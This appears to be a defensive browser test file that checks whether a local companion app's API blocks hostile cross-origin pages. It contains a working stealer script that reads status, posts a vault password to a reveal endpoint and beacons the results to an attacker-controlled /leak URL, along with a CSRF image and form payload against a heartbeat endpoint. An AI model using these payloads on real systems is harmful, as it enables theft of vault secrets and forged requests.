// Hostile pages against the companion, in headless Chromium: a page of
// another origin (a second loopback server) frames and opens a shard that
// holds a script, loads an API URL as an image and posts a form to it. None
// of it may reach the API.
import { after, before, test } from 'node:test';
import assert from 'node:assert/strict';
import { mkdirSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import { chromium } from 'playwright-core';
import { freePort, request, startCompanion } from '../lib/companion.mjs';
import { startCoordinationServer } from '../integration/coordination-server.mjs';

const LAUNCH = {
  executablePath: '/usr/bin/chromium',
  args: [
    '--headless', '--no-sandbox', '--disable-gpu', '--disable-background-networking',
    '--disable-component-update', '--disable-sync', '--no-first-run', '--disable-quic',
  ],
};
const VAULT_PASSWORD = 'vault password of the test';
const wait = (ms) => new Promise((r) => setTimeout(r, ms));

let browser;
let server;
let companion;
let attacker;
const leaks = []; // what scripts managed to send to the attacker

// The attacker's site: its pages by path, and /leak, where a script that ran
// reports what it read.
async function startAttacker(pages) {
  const port = await freePort();
  const srv = http.createServer((req, res) => {
    const url = new URL(req.url, `http://127.0.0.1:${port}`);
    if (url.pathname === '/leak') {
      leaks.push(url.search);
      res.writeHead(204).end();
      return;
    }
    const page = pages[url.pathname];
    if (!page) return res.writeHead(404).end();
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page(port));
  });
  await new Promise((r) => srv.listen(port, '127.0.0.1', r));
  return { origin: `http://127.0.0.1:${port}`, close: () => new Promise((r) => srv.close(r)) };
}

// A script that reports that it ran, then reads the status and reveals the
// phrase and sends both to the attacker.
const stealer = (attackerPort) => `<html><script>
const leak = (what) => { new Image().src = 'http://127.0.0.1:${attackerPort}/leak?' + what; };
leak('ran');
fetch('/api/status').then((r) => r.text()).then((t) => leak('status=' + encodeURIComponent(t.slice(0, 60))));
fetch('/api/vault/reveal', { method: 'POST', body: JSON.stringify({ password: '${VAULT_PASSWORD}' }) })
  .then((r) => r.text()).then((t) => leak('reveal=' + encodeURIComponent(t.slice(0, 60))));
</script></html>`;

before(async () => {
  server = await startCoordinationServer();
  companion = await startCompanion();
  const setup = await request(companion.base, '/api/setup', {
    method: 'POST',
    body: JSON.stringify({
      serverURL: server.url, email: `cross-${process.pid}@example.org`, password: 'account password',
      vaultPassword: VAULT_PASSWORD, register: true, desiredTier: 'LIGHT', autoSync: false,
    }),
  });
  assert.equal(setup.status, 200, setup.body);
  const shardURL = `${companion.base}/shards/ckpt/evil.narvshard`;
  attacker = await startAttacker({
    '/control': stealer,
    '/frame': () => `<html><body><iframe src="${shardURL}"></iframe>
      <script>window.open(${JSON.stringify(shardURL)});</script></body></html>`,
    '/img': () => `<html><body>
      <img src="${companion.base}/api/heartbeat">
      <iframe name="sink"></iframe>
      <form id="f" method="POST" action="${companion.base}/api/heartbeat" target="sink">
        <input name="a" value="b"></form>
      <script>document.getElementById('f').submit();</script></body></html>`,
  });
  const dir = path.join(companion.home, 'data', 'shards', 'ckpt');
  mkdirSync(dir, { recursive: true });
  writeFileSync(path.join(dir, 'evil.narvshard'), stealer(new URL(attacker.origin).port));
  browser = await chromium.launch(LAUNCH);
});
after(async () => {
  await browser?.close();
  await companion?.stop();
  await attacker?.close();
  await server?.close();
});

// Runs `body` in a fresh context; returns every request the browser made to
// the companion's API and the status each got.
async function apiTraffic(body) {
  const context = await browser.newContext();
  const calls = [];
  context.on('response', (r) => {
    if (r.url().startsWith(companion.base + '/api/')) calls.push(`${r.request().method()} ${new URL(r.url()).pathname} ${r.status()}`);
  });
  context.on('requestfailed', (r) => {
    if (r.url().startsWith(companion.base + '/api/')) calls.push(`${r.method()} ${new URL(r.url()).pathname} failed`);
  });
  try {
    await body(context);
  } finally {
    await context.close();
  }
  return calls;
}

test('a shard holding a script, framed or opened by another site, cannot reach the API', { timeout: 60000 }, async () => {
  // The same script served by the attacker itself runs and reports: the
  // beacon below is a working witness.
  leaks.length = 0;
  await apiTraffic(async (context) => {
    const page = await context.newPage();
    await page.goto(attacker.origin + '/control');
    for (let i = 0; i < 100 && !leaks.includes('?ran'); i++) await wait(50);
  });
  assert.ok(leaks.includes('?ran'), 'the witness script did not run');

  leaks.length = 0;
  const calls = await apiTraffic(async (context) => {
    const page = await context.newPage();
    const popup = context.waitForEvent('page');
    await page.goto(attacker.origin + '/frame');
    const opened = await popup;
    await opened.waitForLoadState('load');
    assert.equal(opened.url(), `${companion.base}/shards/ckpt/evil.narvshard`);
    const frame = page.frames().find((f) => f.url().endsWith('/evil.narvshard'));
    assert.ok(frame, 'the shard was not framed');
    await wait(1500);
  });
  assert.deepEqual(leaks, [], 'a script in the shard ran');
  assert.deepEqual(calls, [], 'the shard reached the API');
});

test('an image and a form of another site cannot trigger a heartbeat', { timeout: 60000 }, async () => {
  const beats = () => server.requests.filter((r) => r.path === '/api/v1/nodes/heartbeat').length;
  const before = beats();
  const calls = await apiTraffic(async (context) => {
    const page = await context.newPage();
    await page.goto(attacker.origin + '/img');
    for (let i = 0; i < 100; i++) {
      if (page.frames().some((f) => f.url().startsWith(companion.base))) break;
      await wait(50);
    }
    await wait(1000);
  });
  // The image's reply is refused, and Chromium may also hold back a JSON
  // body from an <img> and report the load as failed.
  assert.equal(calls.length, 2, calls.join(', '));
  assert.match(calls.find((c) => c.startsWith('GET')) ?? '', /^GET \/api\/heartbeat (403|failed)$/);
  assert.ok(calls.includes('POST /api/heartbeat 403'), calls.join(', '));
  assert.equal(beats(), before, 'a heartbeat reached the server');
});
